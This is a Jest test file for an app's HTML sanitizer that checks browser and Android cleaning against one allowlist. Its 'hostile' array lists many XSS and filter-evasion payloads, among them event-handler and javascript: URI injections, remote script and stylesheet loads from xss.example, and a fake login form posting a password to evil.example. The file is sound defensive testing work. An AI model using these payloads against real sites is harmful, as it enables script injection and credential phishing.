/**
 * @jest-environment jsdom
 */
import { TRenderEngine, domNodeToHTMLString } from '@native-html/render';

import { ALLOWED_TAGS, isAllowedAttribute } from './allowlist';
import { sanitizeForPage } from './sanitize.web';
import { cleanDocument } from './sanitizeDom';

/**
 * This runs cleanDocument through the same onDocument hook that renderer.tsx uses, so the native
 * cases meet the renderer's own parser rather than jsdom's.
 */
const nativeEngine = new TRenderEngine({ domVisitors: { onDocument: cleanDocument } });

/**
 * Cleaning happens inside parseDocument, through the visitor. The first child is taken as the body
 * and only its children are turned back into text, so the wrapper never shows up in exact
 * comparisons. A result without child nodes gives an empty string.
 */
function sanitizeForNative(html: string): string {
  const body = nativeEngine.parseDocument(html).children[0];
  return body && 'children' in body
    ? body.children.map((node) => domNodeToHTMLString(node)).join('')
    : '';
}

/**
 * Both entries take and return a string, so one set of cases can hold the two platforms to the
 * same allowlist.
 */
const sanitizers: [string, (html: string) => string][] = [
  ['browser', sanitizeForPage],
  ['Android', sanitizeForNative],
];

// Payloads seen in the app, then the classic filter-evasion forms.
const hostile: string[] = [
  `<img src=x onerror=alert(1)//">`,
  `<img src=x onerror=alert(1) '>`,
  `<xmp><p title="</xmp><img src=x onerror=alert(2)>">`,
  `<noscript><p title="</noscript><img src=x onerror=alert(2)>">`,
  `<textarea><p title="</textarea><img src=x onerror=alert(2)>">`,
  `<title><p title="</title><img src=x onerror=alert(2)>">`,
  `<noembed><p title="</noembed><img src=x onerror=alert(2)>">`,
  `<svg><a><animate attributeName=href values="x;javascript:alert(3)"/><text>click</text></a></svg>`,
  `<div style="position:fixed;inset:0;z-index:9999;background:#fff"><a href="https://evil.example/">Log in again</a></div>`,
  `<form action="https://evil.example/"><input name="password"><button>Log in</button></form>`,
  `<SCRIPT SRC=http://xss.example/xss.js></SCRIPT>`,
  `<IMG SRC="javascript:alert('XSS');">`,
  `<IMG SRC=JaVaScRiPt:alert('XSS')>`,
  `<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#39;&#41;>`,
  `<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x31&#x29>`,
  `<IMG SRC="jav&#x09;ascript:alert('XSS');">`,
  `<IMG SRC=" &#14;  javascript:alert('XSS');">`,
  `<a href="jav&#x0A;ascript:alert(1)">x</a>`,
  `<a href="  JAVASCRIPT:alert(1)">x</a>`,
  `<a href="vbscript:msgbox(1)">x</a>`,
  `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>`,
  `<a href="//evil.example/">x</a>`,
  `<a href="https://evil.example\\@shop.example/">x</a>`,
  `<IMG """><SCRIPT>alert("XSS")</SCRIPT>">`,
  `<IMG SRC=# onmouseover="alert('xxs')">`,
  `<<SCRIPT>alert("XSS");//<</SCRIPT>`,
  `<svg/onload=alert('XSS')>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>`,
  `<BODY ONLOAD=alert('XSS')>text`,
  `<IFRAME SRC="javascript:alert('XSS');"></IFRAME>`,
  `<TABLE BACKGROUND="javascript:alert('XSS')"><tr><td>x</td></tr></TABLE>`,
  `<DIV STYLE="background-image: url(javascript:alert('XSS'))">x</DIV>`,
  `<STYLE>@import'http://xss.example/xss.css';</STYLE>`,
  `<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert('XSS');">`,
  `<BASE HREF="javascript:alert('XSS');//">`,
  `<LINK REL="stylesheet" HREF="javascript:alert('XSS');">`,
  `<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.example/scriptlet.html"></OBJECT>`,
  `<EMBED SRC="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">`,
  `<details open ontoggle=alert(1)>x</details>`,
  `<video><source onerror="alert(1)"></video>`,
  `<input autofocus onfocus=alert(1)>`,
  `<!--<img src="--><img src=x onerror=alert(1)//">`,
  `<img src="https://cdn.example/a.png" srcset="javascript:alert(1) 1x">`,
  `<a href="https://shop.example/" id="location" class="r-position-absolute" name="x">x</a>`,
];

/** Every element and attribute left over, as `tag` or `tag@name=value`. */
function leftOver(html: string): string[] {
  // Content parsed into a template stays inert: handlers do not run and pictures do not load while
  // the result is inspected. A template also accepts table parts without a surrounding table.
  const holder = document.createElement('template');
  holder.innerHTML = html;
  const found: string[] = [];
  for (const element of Array.from(holder.content.querySelectorAll('*'))) {
    const tag = element.localName;
    found.push(tag);
    for (const { name, value } of Array.from(element.attributes)) {
      // For example, `<td colspan="2">` gives `td` and then `td@colspan=2`. Text is not listed, so
      // tests that care about it must look at the cleaned string.
      found.push(`${tag}@${name}=${value}`);
    }
  }
  return found;
}

function breaksTheAllowlist(entry: string): boolean {
  const [tag, attribute] = entry.split('@') as [string, string | undefined];
  if (!ALLOWED_TAGS.includes(tag)) return true;
  if (attribute === undefined) return false;
  const [name, ...rest] = attribute.split('=');
  const value = rest.join('=');
  // Set by the browser view on web links.
  if (tag === 'a' && (name === 'target' || name === 'rel')) return false;
  return !isAllowedAttribute(tag, name ?? '', value);
}

describe.each(sanitizers)('HTML on %s', (_platform, sanitize) => {
  it.each(hostile)('keeps nothing of %s outside the allowlist', (payload) => {
    const cleaned = sanitize(payload);
    // Comparing the filtered list with an empty one, rather than counting it, makes a failure
    // print the offending tags and attributes.
    expect(leftOver(cleaned).filter(breaksTheAllowlist)).toEqual([]);
    // This second check reads the raw string, so it depends neither on parsing the result again
    // nor on the allowlist's own answer. It covers text as well as markup.
    expect(cleaned).not.toMatch(/\son\w+\s*=|javascript:|style=|<script/i);
  });

  it('keeps formatting, links and pictures', () => {
    const cleaned = sanitize(
      '<h2>Care</h2><p><b>Fresh</b> <em>picks</em>: <a href="https://shop.example/x">more</a></p>' +
        '<ul><li>one</li></ul><table><tr><td colspan="2">cell</td></tr></table>' +
        '<img src="https://cdn.example/a.png" alt="A"><a href="vn/d/1,2">new</a>',
    );
    // Order and extra entries are ignored here, which lets one list serve both platforms: the
    // browser run also reports `target` and `rel` on the web link, and both runs report tags such
    // as `p` that are not named.
    expect(leftOver(cleaned)).toEqual(
      expect.arrayContaining([
        'h2',
        'b',
        'em',
        'a@href=https://shop.example/x',
        'li',
        'td@colspan=2',
        'img@src=https://cdn.example/a.png',
        'img@alt=A',
        'a@href=vn/d/1,2',
      ]),
    );
    expect(cleaned).toContain('Fresh');
  });

  it('drops scripts with their text and keeps the text of unknown elements', () => {
    // The script goes together with `alert(1)`, while `font` is only unwrapped, so its `b` moves
    // up beside the `a` and the paragraph reads `ab`. The exact match also shows that the color
    // attribute went with its element.
    expect(sanitize('<p>a<script>alert(1)</script><font color="red">b</font></p>')).toBe(
      '<p>ab</p>',
    );
  });
});

// This stands outside the shared cases because only the browser sanitizer adds these attributes,
// in its afterSanitizeAttributes hook. The exact string also fixes their order: `href` first, then
// the two in the order the hook sets them.
it('opens web links in a new tab without a hold on the app', () => {
  expect(sanitizeForPage('<a href="https://shop.example/">x</a>')).toBe(
    '<a href="https://shop.example/" target="_blank" rel="noopener noreferrer">x</a>',
  );
});
